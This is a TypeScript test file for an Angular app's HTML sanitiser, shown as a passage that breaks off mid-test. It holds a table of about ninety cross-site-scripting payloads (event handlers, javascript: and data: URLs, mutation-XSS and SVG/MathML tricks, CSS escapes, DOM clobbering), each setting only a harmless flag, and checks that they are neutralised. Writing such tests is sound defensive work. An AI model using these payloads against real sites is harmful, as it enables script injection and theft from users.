import { ChangeDetectionStrategy, Component, input } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { EXTERNAL_BROWSER } from '../core/platform/external-browser';
import { ExternalLinksDirective } from './external-links.directive';
import { SafeHtmlPipe } from './safe-html.pipe';
import { sanitizeServerHtml } from './sanitize-html';

/**
 * The imports make this a module, so the flag has to be added to `Window` through `declare
 * global`. It is optional because strict TypeScript lets `delete` remove only optional properties.
 */
declare global {
  interface Window {
    __pwned?: string;
  }
}

// Every payload names itself in window.__pwned (parent.__pwned from inside a frame) if it ever runs.
const HOSTILE: readonly (readonly [string, string])[] = [
  // Scripts and event attributes
  ['script element', `<script>window.__pwned='script'</script><p>نص</p>`],
  ['script with a source', `<script src="data:text/javascript,window.__pwned='script-src'"></script>`],
  ['onerror on a picture that fails', `<img src="data:image/png;base64,AAAA" onerror="window.__pwned='onerror'">`],
  ['onload on svg', `<svg onload="window.__pwned='svg-onload'"></svg>`],
  ['onload on body', `<body onload="window.__pwned='body-onload'"><p>نص</p></body>`],
  ['ontoggle on an open details', `<details open ontoggle="window.__pwned='ontoggle'"><summary>x</summary></details>`],
  [
    'onanimationstart',
    `<style>@keyframes k{}</style><p style="animation-name:k" onanimationstart="window.__pwned='anim'">x</p>`,
  ],
  ['onfocus with autofocus', `<p tabindex="1" autofocus onfocus="window.__pwned='onfocus'">x</p>`],
  ['onclick and onmouseover', `<p onclick="window.__pwned='onclick'" onmouseover="window.__pwned='over'">نص</p>`],
  ['onerror on a video source', `<video><source src="x" onerror="window.__pwned='source'"></video>`],
  ['onload on a kept frame', `<iframe src="https://www.youtube.com/embed/a1" onload="window.__pwned='iframe-onload'">`],
  [
    'srcdoc on a kept frame',
    `<iframe src="https://www.youtube.com/embed/a1" srcdoc="<script>parent.__pwned='srcdoc'</script>">`,
  ],
  ['event attribute in upper case', `<IMG SRC="data:image/png;base64,AAAA" ONERROR="window.__pwned='upper'">`],
  ['event attribute after a slash', `<img/src="data:image/png;base64,AAAA"/onerror="window.__pwned='slash'">`],
  // Dangerous schemes, in every attribute that takes an address
  ['javascript: href', `<a href="javascript:window.__pwned='href'">رابط</a>`],
  ['mixed-case href', `<a href="JaVaScRiPt:window.__pwned='href-case'">رابط</a>`],
  ['entity-encoded href', `<a href="&#106;avascript:window.__pwned='href-entity'">رابط</a>`],
  ['href with a tab inside the scheme', `<a href="java&#x09;script:window.__pwned='href-tab'">رابط</a>`],
  ['href with leading control characters', `<a href="&#x01; javascript:window.__pwned='href-ctl'">رابط</a>`],
  ['data: href', `<a href="data:text/html,<script>parent.__pwned='href-data'</script>">رابط</a>`],
  ['vbscript: href', `<a href="vbscript:msgbox(1)">رابط</a>`],
  ['Android intent href', `<a href="intent://scan/#Intent;scheme=zxing;package=com.evil;end">رابط</a>`],
  ['file: href', `<a href="file:///etc/passwd">رابط</a>`],
  ['protocol-relative href', `<a href="//evil.example/x">رابط</a>`],
  ['javascript: src on a picture', `<img src="javascript:window.__pwned='img-src'">`],
  ['data:text/html src on a picture', `<img src="data:text/html,<script>parent.__pwned='img-data'</script>">`],
  [
    'javascript: srcset',
    `<img src="https://media.zunor.example/a.jpg" srcset="javascript:window.__pwned='srcset' 1x">`,
  ],
  ['javascript: src on a frame', `<iframe src="javascript:parent.__pwned='iframe-js'"></iframe>`],
  ['data: src on a frame', `<iframe src="data:text/html,<script>parent.__pwned='iframe-data'</script>"></iframe>`],
  ['http src on a frame', `<iframe src="http://video.zunor.example/player/42"></iframe>`],
  ['protocol-relative src on a frame', `<iframe src="//www.youtube.com/embed/a1"></iframe>`],
  ['frame without a source', `<iframe></iframe>`],
  ['form action', `<form action="javascript:window.__pwned='action'"><input type="submit" value="أرسل"></form>`],
  ['formaction', `<button formaction="javascript:window.__pwned='formaction'">أرسل</button>`],
  ['svg xlink:href', `<svg><a xlink:href="javascript:window.__pwned='xlink'"><text y="20">x</text></a></svg>`],
  [
    'math xlink:href',
    `<math><maction actiontype="statusline" xlink:href="javascript:window.__pwned='math'">x</maction></math>`,
  ],
  ['video poster', `<video poster="javascript:window.__pwned='poster'"></video>`],
  ['table background', `<table background="javascript:window.__pwned='bg'"><tr><td>خلية</td></tr></table>`],
  ['object data', `<object data="javascript:window.__pwned='object'"></object>`],
  ['embed src', `<embed src="javascript:window.__pwned='embed'">`],
  ['blockquote cite', `<blockquote cite="javascript:window.__pwned='cite'">قول</blockquote>`],
  ['base href', `<base href="javascript:/"><a href="https://www.zunor.example/x">رابط</a>`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:window.__pwned='meta'">`],
  ['area href', `<map name="m"><area href="javascript:window.__pwned='area'" shape="default"></map>`],
  ['data- address in a post block', `<div class="fb-post" data-href="javascript:window.__pwned='data-href'"></div>`],
  // Markup that mutates when parsed again
  ['noscript title', `<noscript><p title="</noscript><img src=x onerror=window.__pwned='noscript'>"></noscript>`],
  ['svg, p and style', `<svg></p><style><a id="</style><img src=1 onerror=window.__pwned='svg-p-style'>">`],
  [
    'form in math in form',
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror="window.__pwned='form-math'">`,
  ],
  [
    'mglyph and style comment',
    `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=window.__pwned='mglyph'&gt;">`,
  ],
  ['markup in a title attribute', `<p title="</p><img src=x onerror=window.__pwned='title'>">نص</p>`],
  ['xmp', `<xmp><img src=x onerror=window.__pwned='xmp'></xmp>`],
  ['textarea', `<textarea><img src=x onerror=window.__pwned='textarea'></textarea>`],
  ['title element', `<title><img src=x onerror=window.__pwned='title-el'></title>`],
  ['noembed', `<noembed><img src=x onerror=window.__pwned='noembed'></noembed>`],
  ['frame content', `<iframe src="https://www.youtube.com/embed/a1"><img src=x onerror=window.__pwned='ifr'></iframe>`],
  ['comment breakout', `<!--><img src=x onerror=window.__pwned='comment'>-->`],
  ['bang comment close', `<!-- --!><img src=x onerror=window.__pwned='bang'> -->`],
  ['foster-parented link', `<table><a href="javascript:window.__pwned='foster'">x</a><tr><td>خلية</td></tr></table>`],
  ['unclosed attribute', `<p title="x><img src=x onerror=window.__pwned='unclosed'>`],
  // SVG and MathML namespace confusion
  ['style inside svg', `<svg><style><img src=x onerror=window.__pwned='svg-style'></style></svg>`],
  ['foreignObject', `<svg><foreignObject><img src=x onerror=window.__pwned='fo'></foreignObject></svg>`],
  [
    'annotation-xml',
    `<math><annotation-xml encoding="text/html"><img src=x onerror=window.__pwned='ax'></annotation-xml></math>`,
  ],
  [
    'textarea in svg in mglyph',
    `<math><mi><mglyph><svg><mtext><textarea><a title="</textarea><img src=x onerror=window.__pwned='mi'>">`,
  ],
  ['svg script', `<svg><script>window.__pwned='svg-script'</script></svg>`],
  [
    'svg animate to href',
    `<svg><a><animate attributeName="href" values="javascript:window.__pwned='animate'"/><text>x</text></a></svg>`,
  ],
  ['svg set onbegin', `<svg><set attributeName="x" onbegin="window.__pwned='onbegin'"/></svg>`],
  ['math href', `<math href="javascript:window.__pwned='math-href'">x</math>`],
  // Style and template escapes
  ['style element', `<style>body{display:none}</style><p>نص</p>`],
  ['style @import', `<style>@import 'javascript:window.__pwned=1';</style>`],
  ['url() in a style attribute', `<p style="background:url(javascript:window.__pwned='css-url')">نص</p>`],
  ['escaped url() in a style attribute', `<p style="background:u\\72l(javascript:window.__pwned='css-esc')">نص</p>`],
  ['expression()', `<p style="width:expression(window.__pwned='expression')">نص</p>`],
  ['-moz-binding', `<p style="-moz-binding:url(https://evil.example/x.xml#x)">نص</p>`],
  ['style attribute breaking out', `<p style="</style><img src=x onerror=window.__pwned='style-break'>">نص</p>`],
  ['template content', `<template><img src=x onerror=window.__pwned='template'></template>`],
  ['template script', `<template><script>window.__pwned='template-script'</script></template>`],
  [
    'declarative shadow root',
    `<div><template shadowrootmode="open"><img src=x onerror=window.__pwned='shadow'></template></div>`,
  ],
  [
    'selectedcontent copy',
    `<select><button><selectedcontent></selectedcontent></button><option><img src=x onerror=window.__pwned='sc'></option></select>`,
  ],
  // DOM clobbering
  ['img name cookie', `<img name="cookie" src="https://media.zunor.example/a.jpg">`],
  ['form id', `<form id="x"><input name="attributes"></form>`],
  ['id location', `<a id="location" href="https://www.zunor.example/x">رابط</a>`],
  ['img name getElementById', `<img name="getElementById" src="https://media.zunor.example/a.jpg">`],
  ['id on a paragraph', `<p id="defaultView">نص</p><p id="__proto__">نص</p>`],
  // Other ways out of the page
  ['link that keeps the opener', `<a href="https://evil.example/" target="_self" rel="opener">رابط</a>`],
  ['ping and download', `<a href="https://www.zunor.example/x" ping="https://track.example/" download>رابط</a>`],
  [
    'frame asking for everything',
    `<iframe src="https://www.youtube.com/embed/a1" allow="camera *; microphone; autoplay *; fullscreen https://evil.example; geolocation; payment"></iframe>`,
  ],
  ['form controls', `<input value="x"><select><option>o</option></select><button>زر</button><label>تسمية</label>`],
  [
    'frame asking to navigate the app',
    `<iframe src="https://evil.example/" sandbox="allow-top-navigation allow-scripts">`,
  ],
  // Boxes that leave the flow of the body to cover the page
  [
    'a fixed box over the whole page',
    `<div style="position:fixed; inset:0; z-index:2147483647; background:#fff">مغطى</div>`,
  ],
  ['placement in capitals, marked important', `<p style="POSITION: absolute !important; TOP: 0; Left:0">نص</p>`],
  [
    'logical insets',
    `<p style="position:sticky; inset-inline-start:0; inset-block: 0; inset-block-end:0; right:0; bottom:0">نص</p>`,
  ],
  ['negative margins', `<p style="margin:-100vh 0 0; margin-inline-start:-50px; margin-bottom: -.5em">نص</p>`],
  ['a margin pulled by calc()', `<p style="margin-top:calc(0px - 100vh)">نص</p>`],
  ['placement after a semicolon in a string', `<p style="font-family:'a;b'; position:fixed">نص</p>`],
  ['placement behind a comment', `<p style="color:red;/**/position:fixed;/**/z-index:9">نص</p>`],
  ['placement after a brace', `<p style="color:red}position:fixed;z-index:9">نص</p>`],
];

/**
 * Written with the colon because `URL.protocol` returns it. The word `relative`, which `schemeOf`
 * gives for an address without a scheme, is absent, so a relative `href` counts as a violation.
 */
const LINK_SCHEMES = ['http:', 'https:', 'mailto:', 'tel:'];
/**
 * Kept separately from the sanitiser, so that an element let through there by mistake is still
 * reported here. An element newly allowed in the sanitiser has to be added to this list too if a
 * hostile row outputs it.
 */
const ALLOWED_ELEMENTS = new Set(
  'p br hr h1 h2 h3 h4 h5 h6 b strong i em u s strike del sub sup span div blockquote ul ol li table caption thead tbody tfoot tr th td figure figcaption a img iframe'.split(
    ' ',
  ),
);

/**
 * Used with `closest`, so the post block itself and everything inside it may carry data-
 * attributes.
 */
const EMBED_BLOCK = 'blockquote.instagram-media, blockquote.twitter-tweet, div.fb-post';
/**
 * Without a base address only a full URL parses: `/x` and `//host/x` both give `relative`. The
 * parser also lower-cases the scheme, so `JaVaScRiPt:x` gives `javascript:`.
 */
const schemeOf = (address: string) => (URL.canParse(address) ? new URL(address).protocol : 'relative');

/**
 * The content of a `template` belongs to an inert document: scripts do not run, pictures do not
 * load and handlers do not fire, so the markup can be examined without setting the flag.
 */
function parse(markup: string): HTMLTemplateElement {
  const template = document.createElement('template');
  template.innerHTML = markup;
  return template;
}

/** What an output may hold, whatever went in: a list of the rules it breaks (empty when it is sound). */
function violations(markup: string): string[] {
  const found: string[] = [];
  for (const el of parse(markup).content.querySelectorAll('*')) {
    const tag = el.localName;
    // The namespace is tested as well as the name, because an `a` inside `svg` also has the local
    // name `a` yet is an SVG element with its own rules.
    if (!ALLOWED_ELEMENTS.has(tag) || el.namespaceURI !== 'http://www.w3.org/1999/xhtml') found.push(`<${tag}>`);
    for (const { name, value } of el.attributes) {
      // The prefix `on` covers event attributes of any name. `id` and `name` are refused because
      // they can shadow properties of the document, `srcdoc` because it holds a whole page, and
      // `srcset` because it is a second place for picture addresses.
      if (name.startsWith('on') || name === 'id' || name === 'name' || name === 'srcdoc' || name === 'srcset') {
        found.push(`${tag}[${name}]`);
      }
      if (name === 'href' && !LINK_SCHEMES.includes(schemeOf(value))) found.push(`href ${value}`);
      // Stricter than links: `http:` and `relative` are both reported, as only an `https:` frame
      // may stay.
      if (name === 'src' && tag === 'iframe' && schemeOf(value) !== 'https:') found.push(`frame ${value}`);
      // `data:` passes for pictures only as `data:image/`, so `data:text/html` is reported, and so
      // is a path such as `/media/a.jpg`.
      if (name === 'src' && tag === 'img' && !/^(https?:|data:image\/)/i.test(value)) found.push(`img ${value}`);
      // Two conditions must hold for a data- attribute: it sits in a post block, and its value is
      // a web address or no full address at all. A `data-width` of 500 passes as `relative`, while
      // a `javascript:` value is reported even inside a block.
      if (
        name.startsWith('data-') &&
        (!el.closest(EMBED_BLOCK) || !['http:', 'https:', 'relative'].includes(schemeOf(value)))
      ) {
        found.push(`${tag}[${name}=${value}]`);
      }
      // A backslash is refused outright, since a CSS escape can spell a word past this pattern:
      // `u\72l(` reads as `url(` in the browser.
      if (name === 'style' && /url\(|expression|binding|\\/i.test(value)) found.push(`style ${value}`);
    }
    if ((tag === 'img' || tag === 'iframe') && !el.hasAttribute('src')) found.push(`<${tag}> without src`);
    // `FRAME_SANDBOX` is declared further down, which works because this function is first called
    // when the tests run, after the whole module has been evaluated. The comparison is of exact
    // text, so the order of the tokens counts too.
    if (tag === 'iframe' && el.getAttribute('sandbox') !== FRAME_SANDBOX)
      found.push(`frame sandbox ${el.getAttribute('sandbox')}`);
    if (el instanceof HTMLElement) found.push(...placement(el.style));
    // A link that lost its `href` leads nowhere and is let off; one that kept it needs the new
    // window and the cut tie to the opener.
    if (
      tag === 'a' &&
      el.hasAttribute('href') &&
      (el.getAttribute('target') !== '_blank' || el.getAttribute('rel') !== 'noopener noreferrer')
    ) {
      found.push(`a without target/rel`);
    }
  }
  return found;
}

/**
 * Neither `allow-top-navigation` nor `allow-forms` is listed, so the sandbox grants a frame
 * neither navigation of the app nor the sending of forms. The tables below put the same constant
 * into their expected markup.
 */
const FRAME_SANDBOX = 'allow-scripts allow-same-origin allow-presentation allow-popups';
/**
 * Ten longhand names are enough for the shorthands too: the browser's parser expands `inset:0`
 * into `top`, `right`, `bottom` and `left`, and `inset-block` into its start and end.
 */
const PLACING = ['position', 'z-index', 'top', 'right', 'bottom', 'left'].concat(
  ['inline', 'block'].flatMap((axis) => [`inset-${axis}-start`, `inset-${axis}-end`]),
);
/**
 * Margins are listed apart from `PLACING` because only some of their values matter: `0 auto` may
 * stay, while a negative one pulls the box over its neighbours.
 */
const MARGINS = ['top', 'right', 'bottom', 'left', 'inline-start', 'inline-end', 'block-start', 'block-end'].map(
  (side) => `margin-${side}`,
);

/** The declarations, as the browser reads them, that take a box out of the flow of the body or pull it. */
function placement(style: CSSStyleDeclaration): string[] {
  // `getPropertyValue` gives '' for what is not declared, so any value of a placing property is
  // reported, even `position: static`. A margin is reported when it starts with a minus, as
  // `-100vh` does, or contains `calc`, whose sign the text does not tell.
  return [
    ...PLACING.filter((name) => style.getPropertyValue(name) !== ''),
    ...MARGINS.filter((name) => /^-|calc/.test(style.getPropertyValue(name))),
  ].map((name) => `style ${name}: ${style.getPropertyValue(name)}`);
}

// A frame whose host does not resolve here shows its error page, and fires its load, only once the
// resolver gives up: about 5 s on these machines. The tests that wait for every frame allow for it.
const FRAMES_SETTLE = { timeout: 30_000 };

const nextFrame = () => new Promise((resolve) => requestAnimationFrame(resolve));

/**
 * Resolves once every picture and frame under `root` has loaded or failed, so that any handler one
 * carries has run (ours are added after it, so they run after it), and two more frames have been
 * drawn, where animations start. Call it in the task that put them there: their events come later.
 */
async function settled(root: ParentNode): Promise<void> {
  const media = [...root.querySelectorAll<HTMLImageElement | HTMLIFrameElement>('img[src], iframe')];
  await Promise.all(
    media.map(
      (element) =>
        new Promise((resolve) => {
          element.addEventListener('load', resolve, { once: true });
          element.addEventListener('error', resolve, { once: true });
        }),
    ),
  );
  await nextFrame();
  await nextFrame();
}

/** Puts markup into the live document, the way the article page's body block gets it, and lets it settle. */
async function mount(markup: string): Promise<HTMLElement> {
  const host = document.createElement('div');
  host.innerHTML = markup;
  const done = settled(host);
  document.body.append(host);
  await done;
  return host;
}

// Without the reset, a flag set by one test, such as the control below, would fail the next one,
// and its leftover elements would still be in the page.
afterEach(() => {
  delete window.__pwned;
  document.body.replaceChildren();
});

describe('sanitizeServerHtml against hostile markup (Chromium)', FRAMES_SETTLE, () => {
  // A control without the sanitiser: if this payload did not set the flag, the undefined flag in
  // the next test would prove nothing.
  it('the harness sees a payload that runs', async () => {
    await mount(`<img src="data:image/png;base64,AAAA" onerror="window.__pwned='control'">`);
    expect(window.__pwned).toBe('control');
  });

  it('nothing of the whole table runs once it is in the document', async () => {
    await mount(HOSTILE.map(([, html]) => sanitizeServerHtml(html)).join('\n'));
    expect(window.__pwned).toBeUndefined();
  });

  it('no box of the whole table leaves the flow of the body once it is in the document', async () => {
    // `violations` reads the declarations of each element; this test asks the browser for the
    // style that finally applies, which needs the elements in the document.
    const host = await mount(HOSTILE.map(([, html]) => sanitizeServerHtml(html)).join('\n'));
    const placed = [...host.querySelectorAll('*')]
      .map((el) => [el.localName, getComputedStyle(el).position, getComputedStyle(el).marginTop] as const)
      .filter(([, position, margin]) => position !== 'static' || margin.startsWith('-'));
    expect(placed).toEqual([]);
  });

  // The title takes the row's first entry, so a failure names the payload. Every row is held to
  // the same rules here, including those that need a click or a submitted form to act and so stay
  // silent when mounted.
  it.each(HOSTILE)('%s: leaves only allowed markup, and sanitising again changes nothing', (_case, html) => {
    const once = sanitizeServerHtml(html);
    expect(violations(once)).toEqual([]);
    // The output is parsed once more when it is shown, so it has to be stable: markup that changed
    // on a second pass could be read by the page as something `violations` did not see.
    expect(sanitizeServerHtml(once)).toBe(once);
  });

  // Exact results, where `violations` would accept several. What is refused goes in one of three
  // ways: the attribute alone goes (a `javascript:` link keeps its element and text), the element
  // goes and its text stays (`font`), or the element goes with its content (`script`, `form`).
  // Styles are cut by declaration: `margin:0 auto` stays while the `margin-top:-2px` beside it
  // goes.
  it.each([
    ['a link of another scheme keeps its text', `<a href="javascript:alert(1)">رابط مشبوه</a>`, `<a>رابط مشبوه</a>`],
    ['a relative link keeps its text', `<p><a href="/Web/x.html">رابط</a></p>`, `<p><a>رابط</a></p>`],
    ['a script goes with its content', `<p>قبل</p><script>var a = "نص";</script><p>بعد</p>`, `<p>قبل</p><p>بعد</p>`],
    [
      'a form goes with its controls',
      `<p>قبل</p><form><label>الاسم</label><input><button>أرسل</button></form>`,
      `<p>قبل</p>`,
    ],
    [
      'an unknown element gives its text',
      `<p><font color="red">أحمر</font> <marquee>يتحرك</marquee></p>`,
      `<p>أحمر يتحرك</p>`,
    ],
    ['a picture of another scheme goes whole', `<p>قبل<img src="javascript:x" alt="صورة">بعد</p>`, `<p>قبلبعد</p>`],
    ['a picture without an absolute address goes whole', `<img src="/media/a.jpg" alt="صورة">`, ``],
    ['a frame of another scheme goes whole', `<p>قبل</p><iframe src="http://v.example/1"></iframe>`, `<p>قبل</p>`],
    ['data- attributes go outside post blocks', `<p data-x="1" data-href="https://a.example/">نص</p>`, `<p>نص</p>`],
    ['aria and other unlisted attributes go', `<p aria-label="x" role="note" tabindex="0" hidden>نص</p>`, `<p>نص</p>`],
    ['a comment goes', `<p>نص</p><!-- ملاحظة المحرر -->`, `<p>نص</p>`],
    [
      'a frame keeps only the features of the fixed set, without origins',
      `<iframe src="https://v.example/1" allow="camera *; autoplay *; fullscreen https://evil.example"></iframe>`,
      `<iframe src="https://v.example/1" allow="autoplay; fullscreen" sandbox="${FRAME_SANDBOX}"></iframe>`,
    ],
    [
      'a frame that asks only for others loses allow',
      `<iframe src="https://v.example/1" allow="camera; geolocation"></iframe>`,
      `<iframe src="https://v.example/1" sandbox="${FRAME_SANDBOX}"></iframe>`,
    ],
    [
      'a link loses its own target and rel',
      `<a href="https://a.example/" target="_self" rel="opener">x</a>`,
      `<a href="https://a.example/" target="_blank" rel="noopener noreferrer">x</a>`,
    ],
    [
      'placing declarations go, the rest of the style stays',
      `<p style="color:#c00; position:absolute; top:0; margin:0 auto; margin-top:-2px">نص</p>`,
      `<p style="color:#c00; margin:0 auto">نص</p>`,
    ],
    ['a style of placing declarations only goes', `<p style="position:fixed;inset:0;">نص</p>`, `<p>نص</p>`],
    [
      'a frame gets the fixed sandbox, whatever its markup asks',
      `<iframe src="https://v.example/1" sandbox="allow-top-navigation allow-forms"></iframe>`,
      `<iframe src="https://v.example/1" sandbox="${FRAME_SANDBOX}"></iframe>`,
    ],
    ['a frame-only attribute on another element goes', `<p allow="camera" src="https://a.example/">x</p>`, `<p>x</p>`],
  ])('%s', (_case, html, expected) => {
    expect(sanitizeServerHtml(html)).toBe(expected);
  });

  it.each([
    ['an empty text', ''],
    ['no text', undefined],
    ['null', null],
  ])('%s gives empty markup', (_case, html) => {
    expect(sanitizeServerHtml(html)).toBe('');
  });

  it('leaves document properties alone after clobbering attempts', async () => {
    // The rows are picked by their names in `HOSTILE`: the five under DOM clobbering match.
    // Renaming one there can drop it from this test without any failure.
    await mount(
      HOSTILE.filter(([name]) => /cookie|form id|location|getElementById|paragraph/.test(name))
        .map(([, h]) => sanitizeServerHtml(h))
        .join(''),
    );
    // A picture named `cookie` would take the place of `document.cookie`, and `typeof` would give
    // `object` instead of `string`; `getElementById` is open to the same.
    expect(typeof document.cookie).toBe('string');
    expect(typeof document.getElementById).toBe('function');
    expect(document.defaultView).toBe(window);
    expect(typeof window.location.href).toBe('string');
  });
});

// Small fixtures in the shape of the sample newspaper's bodies.
const MEDIA = 'http://127.0.0.1:3100';
/**
 * Each row is a name, the input and the expected output. Where the two differ, the rules ask for
 * it or the browser writes markup its own way. By the rules, links gain `target` and `rel`,
 * scripts beside post blocks go, `cite` goes, and the video frame keeps 3 of its 7 requested
 * features and gains a `sandbox`. The browser gives `allowfullscreen` an empty value and turns the
 * dash entity into a real dash.
 */
const BENIGN: readonly (readonly [string, string, string])[] = [
  [
    'a paragraph with bold text and a link',
    `<p><strong>الانتخابات</strong> نص الخبر <a href="https://www.zunor.example/Web/politics/archive/41.html">اقرأ أيضا</a>.</p>`,
    `<p><strong>الانتخابات</strong> نص الخبر <a href="https://www.zunor.example/Web/politics/archive/41.html" target="_blank" rel="noopener noreferrer">اقرأ أيضا</a>.</p>`,
  ],
  [
    'headings, lists, quotations and emphasis',
    `<h3>عنوان فرعي</h3><ul><li>أول</li><li>ثان</li></ul><ol><li>واحد</li></ol><blockquote><p>قول</p></blockquote><p><em>مائل</em> <b>غامق</b> <i>مائل</i> <u>مسطر</u> <s>مشطوب</s><br>سطر</p>`,
    `<h3>عنوان فرعي</h3><ul><li>أول</li><li>ثان</li></ul><ol><li>واحد</li></ol><blockquote><p>قول</p></blockquote><p><em>مائل</em> <b>غامق</b> <i>مائل</i> <u>مسطر</u> <s>مشطوب</s><br>سطر</p>`,
  ],
  [
    'a figure with its caption',
    `<figure><img src="${MEDIA}/media/inline/12-1.jpg" alt="صورة من الأرشيف" width="640" height="360"><figcaption>صورة من الأرشيف</figcaption></figure>`,
    `<figure><img src="${MEDIA}/media/inline/12-1.jpg" alt="صورة من الأرشيف" width="640" height="360"><figcaption>صورة من الأرشيف</figcaption></figure>`,
  ],
  [
    'a table with a spanning cell',
    `<table><thead><tr><th colspan="2">النتائج</th></tr></thead><tbody><tr><td align="center">1</td><td>2</td></tr></tbody></table>`,
    `<table><thead><tr><th colspan="2">النتائج</th></tr></thead><tbody><tr><td align="center">1</td><td>2</td></tr></tbody></table>`,
  ],
  [
    'an https YouTube frame',
    `<iframe width="560" height="315" src="https://www.youtube.com/embed/dQw4w9WgXcQ" title="YouTube video player" frameborder="0" allow="accelerometer; autoplay; clipboard-write; encrypted-media; gyroscope; picture-in-picture; web-share" allowfullscreen></iframe>`,
    `<iframe width="560" height="315" src="https://www.youtube.com/embed/dQw4w9WgXcQ" title="YouTube video player" frameborder="0" allow="autoplay; encrypted-media; picture-in-picture" allowfullscreen="" sandbox="${FRAME_SANDBOX}"></iframe>`,
  ],
  [
    'an Instagram post block',
    `<blockquote class="instagram-media" data-instgrm-captioned data-instgrm-permalink="https://www.instagram.com/p/Abc123_-xyz/?utm_source=ig_embed&amp;utm_campaign=loading" data-instgrm-version="14" style="background:#FFF; border:0; margin: 1px; max-width:540px; min-width:326px; padding:0; width:99.375%;"><div style="padding:16px;"><a href="https://www.instagram.com/p/Abc123_-xyz/?utm_source=ig_embed&amp;utm_campaign=loading" target="_blank">عرض هذا المنشور على إنستغرام</a></div></blockquote>\n<script async src="//www.instagram.com/embed.js"></script>`,
    `<blockquote class="instagram-media" data-instgrm-captioned="" data-instgrm-permalink="https://www.instagram.com/p/Abc123_-xyz/?utm_source=ig_embed&amp;utm_campaign=loading" data-instgrm-version="14" style="background:#FFF; border:0; margin: 1px; max-width:540px; min-width:326px; padding:0; width:99.375%;"><div style="padding:16px;"><a href="https://www.instagram.com/p/Abc123_-xyz/?utm_source=ig_embed&amp;utm_campaign=loading" target="_blank" rel="noopener noreferrer">عرض هذا المنشور على إنستغرام</a></div></blockquote>\n`,
  ],
  [
    'an X post block',
    `<blockquote class="twitter-tweet" data-lang="ar" data-dnt="true"><p lang="ar" dir="rtl">نص التغريدة</p>&mdash; زونور (@ZunorNews) <a href="https://twitter.com/ZunorNews/status/1712345678901234567?ref_src=twsrc%5Etfw">١ يناير ٢٠٢٦</a></blockquote>\n<script async src="https://platform.twitter.com/widgets.js" charset="utf-8"></script>`,
    `<blockquote class="twitter-tweet" data-lang="ar" data-dnt="true"><p lang="ar" dir="rtl">نص التغريدة</p>— زونور (@ZunorNews) <a href="https://twitter.com/ZunorNews/status/1712345678901234567?ref_src=twsrc%5Etfw" target="_blank" rel="noopener noreferrer">١ يناير ٢٠٢٦</a></blockquote>\n`,
  ],
  [
    'a Facebook post block',
    `<div class="fb-post" data-href="https://www.facebook.com/ZunorNews/posts/1234567890123456" data-width="500" data-show-text="true"><blockquote cite="https://www.facebook.com/ZunorNews/posts/1234567890123456" class="fb-xfbml-parse-ignore"><p>نص المنشور</p>نشرته <a href="https://www.facebook.com/ZunorNews">زونور</a> على <a href="https://www.facebook.com/ZunorNews/posts/1234567890123456">فيسبوك</a></blockquote></div>`,
    `<div class="fb-post" data-href="https://www.facebook.com/ZunorNews/posts/1234567890123456" data-width="500" data-show-text="true"><blockquote class="fb-xfbml-parse-ignore"><p>نص المنشور</p>نشرته <a href="https://www.facebook.com/ZunorNews" target="_blank" rel="noopener noreferrer">زونور</a> على <a href="https://www.facebook.com/ZunorNews/posts/1234567890123456" target="_blank" rel="noopener noreferrer">فيسبوك</a></blockquote></div>`,
  ],
  [
    'mail, phone and inline pictures',
    `<p><a href="mailto:tahrir@zunor.example">راسلونا</a> <a href="tel:+97000000">اتصلوا</a> <img src="data:image/png;base64,iVBORw0KGgo=" alt="شعار"></p>`,
    `<p><a href="mailto:tahrir@zunor.example" target="_blank" rel="noopener noreferrer">راسلونا</a> <a href="tel:+97000000" target="_blank" rel="noopener noreferrer">اتصلوا</a> <img src="data:image/png;base64,iVBORw0KGgo=" alt="شعار"></p>`,
  ],
  [
    'loose text, spans, divisions and direction',
    `نص حر\n<div dir="rtl" lang="ar" class="note"><span style="color:#c00" title="تنبيه">مهم</span></div>`,
    `نص حر\n<div dir="rtl" lang="ar" class="note"><span style="color:#c00" title="تنبيه">مهم</span></div>`,
  ],
];

describe('sanitizeServerHtml on the newspaper bodies (Chromium)', () => {
  it.each(BENIGN)('%s survives', (_case, html, expected) => {
    const once = sanitizeServerHtml(html);
    // The line break between a post block and its script stays when the script goes, so the
    // Instagram and X rows end in `\n`.
    expect(once).toBe(expected);
    // The second pass has to accept what the first one added, `target`, `rel` and `sandbox`,
    // without adding it twice or dropping it.
    expect(sanitizeServerHtml(once)).toBe(once);
  });
});

/**
 * Shows each text in a block of its own, with the link directive on the block: Angular compiles
 * nothing inside `innerHTML`, so the links there can have no directive themselves. Tracking by
 * `$index` lets two equal texts stand side by side.
 */
@Component({
  selector: 'app-body-host',
  imports: [SafeHtmlPipe, ExternalLinksDirective],
  template: `
    @for (body of bodies(); track $index) {
      <div class="content-block" appExternalLinks [innerHTML]="body | safeHtml"></div>
    }
  `,
  changeDetection: ChangeDetectionStrategy.OnPush,
})
class BodyHostComponent {
  readonly bodies = input<readonly string[]>([]);
}

describe('safeHtml in a view (Chromium)', FRAMES_SETTLE, () => {
  // Each text in a block of its own, as the pages show them: a payload that swallows what follows it
  // (an unclosed quote) must not hide the next one.
  async function render(...bodies: string[]) {
    const browser = { open: vi.fn().mockResolvedValue(undefined) };
    TestBed.configureTestingModule({ providers: [{ provide: EXTERNAL_BROWSER, useValue: browser }] });
    const fixture = TestBed.createComponent(BodyHostComponent);
    fixture.componentRef.setInput('bodies', bodies);
    fixture.detectChanges();
    const done = settled(fixture.nativeElement as HTMLElement);
    await fixture.whenStable();
    document.body.append(fixture.nativeElement);
    await done;
    return { root: fixture.nativeElement as HTMLElement, browser };
  }

  it('keeps the frames, styles and post blocks that the framework would strip', async () => {
    const { root } = await render(...BENIGN.map(([, html]) => html));
    // The shortened `allow` shows that the frame came through `sanitizeServerHtml` and not
    // straight from the input, which asks for seven features.
    expect(root.querySelector('iframe[src^="https://www.youtube.com/embed/"]')?.getAttribute('allow')).toBe(
      'autoplay; encrypted-media; picture-in-picture',
    );
    expect(root.querySelector('blockquote.instagram-media')?.getAttribute('data-instgrm-version')).toBe('14');
    expect(root.querySelector('blockquote.twitter-tweet')?.getAttribute('data-lang')).toBe('ar');
    expect(root.querySelector('div.fb-post')?.getAttribute('data-href')).toMatch(/^https:\/\/www\.facebook\.com\//);
    expect(root.querySelector('span[style]')).not.toBeNull();
    expect(root.querySelector('script')).toBeNull();
  });

  it('runs nothing of the hostile table, and leaves template expressions as text', async () => {
    // Were this text compiled as a template, the expression would reach the `Function` constructor
